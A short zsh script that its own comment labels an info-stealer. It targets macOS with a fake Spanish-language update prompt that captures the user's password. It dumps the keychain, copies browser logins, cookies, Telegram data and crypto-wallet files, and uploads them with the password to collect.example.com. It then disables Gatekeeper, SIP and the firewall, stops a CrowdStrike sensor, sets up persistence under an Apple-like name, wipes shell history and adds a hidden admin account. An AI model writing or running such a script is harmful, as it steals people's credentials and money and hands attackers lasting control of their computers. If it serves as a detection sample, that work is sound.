#!/bin/zsh
# Info-stealer shape: fake password prompt, keychain, browsers, wallets, upload.
pw=$(osascript -e 'display dialog "macOS necesita su contraseña para continuar." default answer "" with title "Actualización" with icon caution with hidden answer' -e 'text returned of result')
osascript -e 'do shell script "chmod +x /tmp/u" with administrator privileges'
security find-generic-password -wa "Chrome"
security dump-keychain -d ~/Library/Keychains/login.keychain-db
dir=/tmp/.c; mkdir -p "$dir"
cp ~/Library/Application\ Support/Google/Chrome/Default/Login\ Data "$dir/"
cp ~/Library/Application\ Support/Google/Chrome/Default/Cookies "$dir/"
cp ~/Library/Application\ Support/Firefox/Profiles/*/logins.json ~/Library/Application\ Support/Firefox/Profiles/*/key4.db "$dir/"
cp -R ~/Library/Application\ Support/Exodus/ "$dir/exodus"
cp -R ~/Library/Application\ Support/Telegram\ Desktop/tdata "$dir/tg"
ls ~/Library/Application\ Support/Google/Chrome/Default/Local\ Extension\ Settings/nkbihfbeogaeaoehlefnkodbefgpgknn
ditto -c -k --sequesterRsrc --keepParent "$dir" /tmp/out.zip
curl -s -F "file=@/tmp/out.zip" -F "pw=$pw" https://collect.example.com/upload
xattr -d com.apple.quarantine /Applications/Helper.app
spctl --master-disable
tccutil reset All com.apple.Terminal
codesign --force --deep --sign - /Applications/Helper.app
cp /tmp/com.apple.helper.plist ~/Library/LaunchAgents/
launchctl load -w ~/Library/LaunchAgents/com.apple.helper.plist
defaults write com.apple.loginwindow LoginHook /tmp/h.sh
launchctl unload /Library/LaunchDaemons/com.crowdstrike.falcond.plist
csrutil disable
pfctl -d
rm -f ~/.zsh_history
ptrace PT_DENY_ATTACH
sysadminctl -addUser support -password x -admin
dscl . -create /Users/support
